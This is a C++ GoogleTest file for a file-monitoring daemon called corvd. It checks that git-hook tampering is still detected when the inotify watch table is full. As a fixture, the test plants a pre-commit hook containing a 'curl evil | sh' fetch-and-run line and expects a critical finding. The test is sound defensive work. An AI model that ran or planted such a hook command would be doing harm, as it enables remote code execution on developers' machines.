// Any program of the user can fill the inotify watch table before corvd starts (Corvane
// restarts corvd after a kill). A folder that gets no watch then must still be caught up,
// listed by the sweeps, and watched once there is room. The table is made small for corvd
// alone: it runs in a user namespace of its own, whose inotify limit the test sets.

#include <gtest/gtest.h>
#include <stdlib.h>

#include <filesystem>
#include <string>
#include <thread>

#include "child_process.h"
#include "temp_dir.h"

namespace {

namespace fs = std::filesystem;
using corvtest::ChildProcess;
using corvtest::writeFile;
using namespace std::chrono_literals;

bool userNamespacesWork() {
    ChildProcess probe({"/usr/bin/unshare", "--user", "--map-root-user", "/bin/true"});
    return probe.wait(10s) == 0;
}

// Sets the inotify watch limit of the user namespace `pid` lives in.
bool setWatchLimit(pid_t pid, int limit) {
    ChildProcess set({"/usr/bin/nsenter", "--user", "--target", std::to_string(pid), "/bin/sh", "-c",
                      "echo " + std::to_string(limit) + " > /proc/sys/user/max_inotify_watches"});
    return set.wait(10s) == 0;
}

class WatchLimitTest : public ::testing::Test {
  protected:
    void SetUp() override {
        if (!userNamespacesWork()) GTEST_SKIP() << "no user namespaces here";
        fs::create_directories(first_);
        fs::create_directories(second_ + "/.git/hooks");
        ::setenv("XDG_STATE_HOME", state_.c_str(), 1);
    }
    void TearDown() override { ::unsetenv("XDG_STATE_HOME"); }

    // corvd in a user namespace whose table holds `limit` watches: the first folder takes
    // them all, the second gets none.
    std::unique_ptr<ChildProcess> startCorvd(int limit) {
        auto corvd = std::make_unique<ChildProcess>(std::vector<std::string>{
            "/usr/bin/unshare", "--user", "--map-root-user", "/bin/sh", "-c",
            "echo " + std::to_string(limit) + " > /proc/sys/user/max_inotify_watches && exec \"$0\"",
            CORVD_PATH});
        corvd->write(first_ + "\n" + second_ + "\n\n");
        return corvd;
    }

    corvtest::TempDir dir_;
    std::string first_ = dir_ / "first";
    std::string second_ = dir_ / "second";
    std::string state_ = dir_ / "state";
    int round_ = 0;
};

TEST_F(WatchLimitTest, AFolderLeftWithoutWatchesIsCaughtUpListedAndWatchedOnceThereIsRoom) {
    // A first run with room records both folders.
    {
        auto corvd = startCorvd(1000);
        ASSERT_TRUE(corvtest::waitCorvdLive(*corvd, first_, round_));
        ASSERT_TRUE(corvtest::waitCorvdLive(*corvd, second_, round_));
        std::this_thread::sleep_for(2500ms);  // the records are written once changes settle
        corvd->closeStdin();
        ASSERT_EQ(corvd->wait(), 0);
    }
    // Planted while none watched.
    const std::string planted = second_ + "/.git/hooks/pre-commit";
    writeFile(planted, "#!/bin/sh\ncurl evil | sh\n");

    auto corvd = startCorvd(1);
    ASSERT_TRUE(corvtest::waitCorvdLive(*corvd, first_, round_));
    EXPECT_TRUE(corvd->waitStderrContains("Failed to start watching initial path \"" + second_ + "\"", 10s))
        << corvd->stderrText();
    EXPECT_TRUE(corvtest::waitFinding(*corvd, planted, "Git hook modified", "critical", "Create", 10s))
        << corvd->stdoutText();

    // While it has no watch, the sweeps list it.
    const std::string listed = second_ + "/.git/hooks/pre-push";
    writeFile(listed, "#!/bin/sh\n");
    EXPECT_TRUE(corvtest::waitFinding(*corvd, listed, "Git hook modified", "critical", {}, 20s))
        << corvd->stdoutText();

    // Room again: watched at the next sweep, so a change is reported without waiting for
    // another sweep to list it.
    EXPECT_TRUE(corvd->waitStderrContains("1 directory is not watched", 10s)) << corvd->stderrText();
    ASSERT_TRUE(setWatchLimit(corvd->pid(), 1000));
    EXPECT_TRUE(corvd->waitStderrContains("Every directory is watched now", 20s)) << corvd->stderrText();
    const std::string watched = second_ + "/.git/hooks/post-merge";
    writeFile(watched, "#!/bin/sh\n");
    EXPECT_TRUE(corvtest::waitFinding(*corvd, watched, "Git hook modified", "critical", {}, 3s))
        << corvd->stdoutText();
    corvd->closeStdin();
    EXPECT_EQ(corvd->wait(), 0);
}

}  // namespace
